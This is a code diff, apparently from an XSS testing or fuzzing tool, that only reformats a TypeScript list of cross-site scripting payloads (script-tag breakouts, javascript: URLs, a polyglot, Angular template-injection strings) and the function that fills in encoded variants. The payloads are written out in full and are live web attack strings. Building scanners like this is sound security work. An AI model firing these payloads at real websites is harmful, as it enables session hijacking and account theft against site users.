@@ -13,15 +13,10 @@ export interface Payload {
 }
 
 export type PayloadKind =
-  | 'script tag'
-  | 'event handler'
-  | 'address'
-  | 'svg'
-  | 'mutation'
-  | 'template'
-  | 'script context';
+  'script tag' | 'event handler' | 'address' | 'svg' | 'mutation' | 'template' | 'script context';
 
-const p = (kind: PayloadKind, ...templates: string[]): Payload[] => templates.map((template) => ({ kind, template }));
+const p = (kind: PayloadKind, ...templates: string[]): Payload[] =>
+  templates.map((template) => ({ kind, template }));
 
 export const PAYLOADS: readonly Payload[] = [
   ...p(
@@ -126,7 +121,7 @@ export const PAYLOADS: readonly Payload[] = [
     '<meta http-equiv="refresh" content="0;url=javascript:{js}">',
     '<base href="javascript:{js}//">',
     '<math href="javascript:{js}">m</math>',
-    'javascript:/*--></title></style></textarea></script></xmp><svg/onload=\'+/"/+/onmouseover=1/+/[*/[]/+{js}//\'>',
+    "javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/\"/+/onmouseover=1/+/[*/[]/+{js}//'>",
   ),
   ...p(
     'svg',
@@ -172,7 +167,7 @@ export const PAYLOADS: readonly Payload[] = [
     '[[{js}]]',
     '<div ng-app>{{constructor.constructor("{js}")()}}</div>',
     '(click)="{js}" [innerHTML]="\'<img src=x onerror={js}>\'"',
-    '{{ \'<img src=x onerror={js}>\' }}',
+    "{{ '<img src=x onerror={js}>' }}",
     "{{ {}.toString.constructor('{js}')() }}",
   ),
   ...p(
@@ -227,7 +222,9 @@ export function fill(template: string, n: number): string {
   const values: Record<string, string> = {
     js,
     n: String(n),
-    pct: [...js].map((c) => `%${c.charCodeAt(0).toString(16).toUpperCase().padStart(2, '0')}`).join(''),
+    pct: [...js]
+      .map((c) => `%${c.charCodeAt(0).toString(16).toUpperCase().padStart(2, '0')}`)
+      .join(''),
     ent: [...js].map((c) => `&#${c.charCodeAt(0)};`).join(''),
     hex: [...js].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join(''),
     uni: `\\u005f\\u005fxss(${n})`,
